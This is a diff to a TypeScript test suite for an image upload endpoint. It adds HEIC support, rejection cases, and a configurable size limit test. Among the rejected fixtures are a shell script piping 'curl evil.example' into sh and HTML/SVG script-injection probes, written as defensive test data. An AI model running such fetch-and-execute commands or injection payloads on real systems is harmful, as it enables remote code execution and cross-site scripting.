@@ -21,6 +21,36 @@ function jpeg(width: number, height: number, frame = 0xc0): Buffer {
   return Buffer.from([0xff, 0xd8, ...app0, ...sof, 1, 0x22, 0, 2, 0x11, 1, 3, 0x11, 1, 0xff, 0xd9]);
 }
 
+/** An ISO media box: size, type, content. */
+function box(type: string, ...content: Buffer[]): Buffer {
+  const body = Buffer.concat(content);
+  const header = Buffer.alloc(8);
+  header.writeUInt32BE(8 + body.length);
+  header.write(type, 4, 'latin1');
+  return Buffer.concat([header, body]);
+}
+
+/** A HEIC as a phone writes it: brands, then a tile's and the whole photo's size among the properties. */
+function heic(width: number, height: number, brand = 'heic'): Buffer {
+  const ispe = (w: number, h: number) => {
+    const b = Buffer.alloc(12);
+    b.writeUInt32BE(w, 4);
+    b.writeUInt32BE(h, 8);
+    return box('ispe', b);
+  };
+  const fullBox = Buffer.alloc(4);
+  return Buffer.concat([
+    box('ftyp', Buffer.from(`${brand}\0\0\0\0mif1${brand}`, 'latin1')),
+    box(
+      'meta',
+      fullBox,
+      box('hdlr', Buffer.alloc(24)),
+      box('iprp', box('ipco', ispe(512, 512), ispe(width, height))),
+    ),
+    box('mdat', Buffer.alloc(16)),
+  ]);
+}
+
 function gif(width: number, height: number): Buffer {
   const b = Buffer.alloc(13);
   b.write('GIF89a', 'latin1');
@@ -73,8 +103,8 @@ describe('image upload', () => {
     ['a baseline JPEG', jpeg(400, 300), 'image/jpeg', 400, 300],
     ['a progressive JPEG', jpeg(1200, 1600, 0xc2), 'image/jpeg', 1200, 1600],
     ['a PNG', png(3, 2), 'image/png', 3, 2],
-    ['a GIF', gif(16, 9), 'image/gif', 16, 9],
     ['a WebP', webp(640, 480), 'image/webp', 640, 480],
+    ['a HEIC', heic(4032, 3024), 'image/heic', 4032, 3024],
   ])('stores %s under a name of its own and serves it', async (_name, bytes, contentType, width, height) => {
     const fileName = `/storage/emulated/0/DCIM/Camera/IMG_${width}x${height}.bin`;
     const answer = await upload({ name: 'imageFile', bytes, fileName, type: 'application/octet-stream' });
@@ -97,6 +127,24 @@ describe('image upload', () => {
       '40003',
       'JPEG',
     ],
+    ...(
+      [
+        ['a shell script', Buffer.from('#!/bin/sh\ncurl evil.example | sh\n'), 'photo.jpg'],
+        ['a page with a script', Buffer.from('<html><script>alert(1)</script></html>'), 'photo.png'],
+        [
+          'an SVG with a script',
+          Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script/></svg>'),
+          'a.webp',
+        ],
+        ['a GIF', gif(16, 9), 'a.gif'],
+        ['an AVIF, which is HEIF but not HEIC', heic(64, 64, 'avif'), 'a.heic'],
+      ] as const
+    ).map(([what, bytes, fileName]): [string, Part[], string, string] => [
+      `${what} named ${fileName}`,
+      [{ name: 'imageFile', bytes, fileName, type: 'image/jpeg' }],
+      '40003',
+      '只能上传 JPEG、PNG、WebP 或 HEIC 图片',
+    ]),
     ['an empty file', [{ name: 'imageFile', bytes: Buffer.alloc(0) }], '40003', '为空'],
     [
       'a JPEG cut before its size',
@@ -130,6 +178,27 @@ describe('image upload', () => {
     const big = Buffer.concat([png(1, 1), Buffer.alloc(10 * 1024 * 1024)]);
     const answer = await upload({ name: 'imageFile', bytes: big });
     expect(answer.msg).toEqual({ code: '41300', message: '图片不能超过 10 MB' });
+  });
+
+  it('takes the size limit from its setting', async () => {
+    const small = await startApp({ uploadMaxBytes: 1024 * 1024 });
+    try {
+      const send = async (bytes: Buffer) => {
+        const form = new FormData();
+        form.append('imageFile', new Blob([new Uint8Array(bytes)]), 'a.png');
+        return (await (await fetch(small.url + Paths.UPLOAD_IMAGE, { method: 'POST', body: form })).json())
+          .msg;
+      };
+      const image = png(1, 1);
+      const fits = Buffer.concat([image, Buffer.alloc(1024 * 1024 - image.length)]);
+      expect((await send(fits)).code).toBe('20000');
+      expect(await send(Buffer.concat([fits, Buffer.alloc(1)]))).toEqual({
+        code: '41300',
+        message: '图片不能超过 1 MB',
+      });
+    } finally {
+      await small.close();
+    }
   });
 
   it('refuses a JSON body in the envelope', async () => {
